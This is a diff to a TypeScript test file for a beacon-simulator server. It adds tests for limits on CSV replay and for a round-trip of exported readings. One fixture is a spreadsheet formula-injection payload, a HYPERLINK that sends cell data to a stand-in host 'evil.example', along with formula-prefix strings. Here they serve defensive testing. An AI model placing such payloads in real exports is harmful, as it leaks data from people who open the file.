@@ -5,6 +5,7 @@ import { rmSync, symlinkSync } from 'node:fs';
 import { request as httpRequest, type IncomingHttpHeaders } from 'node:http';
 import path from 'node:path';
 
+import { readingsToCsv } from '../src/beacons/diagnostics/readingsCsv';
 import { signToken } from '../src/services/token';
 import type { ApiRoute } from './apiRoutes';
 import { createDemoServer, type DemoServer, type DemoServerOptions } from './demoServer';
@@ -413,6 +414,61 @@ describe('the replay of a recording', () => {
   });
 });
 
+describe('the bounds of a replay', () => {
+  const header = 'timestamp,uniqueId,rssi';
+  const rows = (count: number, devices: number) =>
+    Array.from({ length: count }, (_, index) => `${1798104605000 + index},d${index % devices},-60`);
+
+  afterEach(async () => {
+    await send(url, 'PUT', '/simulator/replay/stop');
+  });
+
+  it.each<[string, number, () => string, RegExp]>([
+    [
+      'more readings than a recording holds',
+      413,
+      () => [header, ...rows(200_001, 5)].join('\n'),
+      /200000/,
+    ],
+    [
+      'more devices than it replays',
+      413,
+      () => [header, ...rows(2001, 2001)].join('\n'),
+      /2000 devices/,
+    ],
+    ['a time in seconds', 400, () => `${header}\n1798104605,bLk3,-60\n`, /milliseconds/],
+    [
+      'a jump of two days',
+      400,
+      () => `${header}\n1798104605000,bLk3,-60\n1798277405000,bLk3,-60\n`,
+      /more than a day/,
+    ],
+  ])('refuses %s with %i and plays nothing', async (_, status, body, message) => {
+    const answer = await send(url, 'PUT', '/simulator/replay', { body: body() });
+    expect(answer.status).toBe(status);
+    expect((answer.json() as { error: string }).error).toMatch(message);
+    expect((await send(url, 'GET', '/simulator/replay')).json()).toMatchObject({ playing: false });
+    expect((await send(url, 'GET', '/simulator/devices')).json()).toEqual({ beacons: [] });
+  });
+
+  it('replays the device ids of an exported file as they were heard', async () => {
+    const ids = [
+      '=HYPERLINK("http://evil.example/?x="&A1,"open")',
+      '+1+1',
+      '@SUM(1+1)',
+      '-2+3',
+      "'quoted",
+    ];
+    const body = readingsToCsv(
+      ids.map((uniqueId, index) => ({ timestamp: 1798104605000, uniqueId, rssi: -60 - index })),
+    );
+    expect((await send(url, 'PUT', '/simulator/replay', { body })).status).toBe(200);
+    expect((await send(url, 'GET', '/simulator/devices')).json()).toEqual({
+      beacons: ids.map((uniqueId, index) => ({ uniqueId, rssi: -60 - index })),
+    });
+  });
+});
+
 describe('the outage switch', () => {
   it('makes API and media answer 503 until lifted, while the simulator keeps working', async () => {
     const down = await send(url, 'PUT', '/simulator/outage', { body: '{"down":true}' });
@@ -538,7 +594,7 @@ describe('the simulator pushing its changes', () => {
     const watcher = await watch(url);
     expect(await watcher.next()).toEqual({ beacons: [] });
     await send(url, 'PUT', '/simulator/replay', {
-      body: 'timestamp,uniqueId,rssi\n1000,bLk3,-66\n',
+      body: 'timestamp,uniqueId,rssi\n1798104605000,bLk3,-66\n',
     });
     expect(await watcher.next()).toEqual({ beacons: [{ uniqueId: 'bLk3', rssi: -66 }] });
     await send(url, 'PUT', '/simulator/replay/stop');
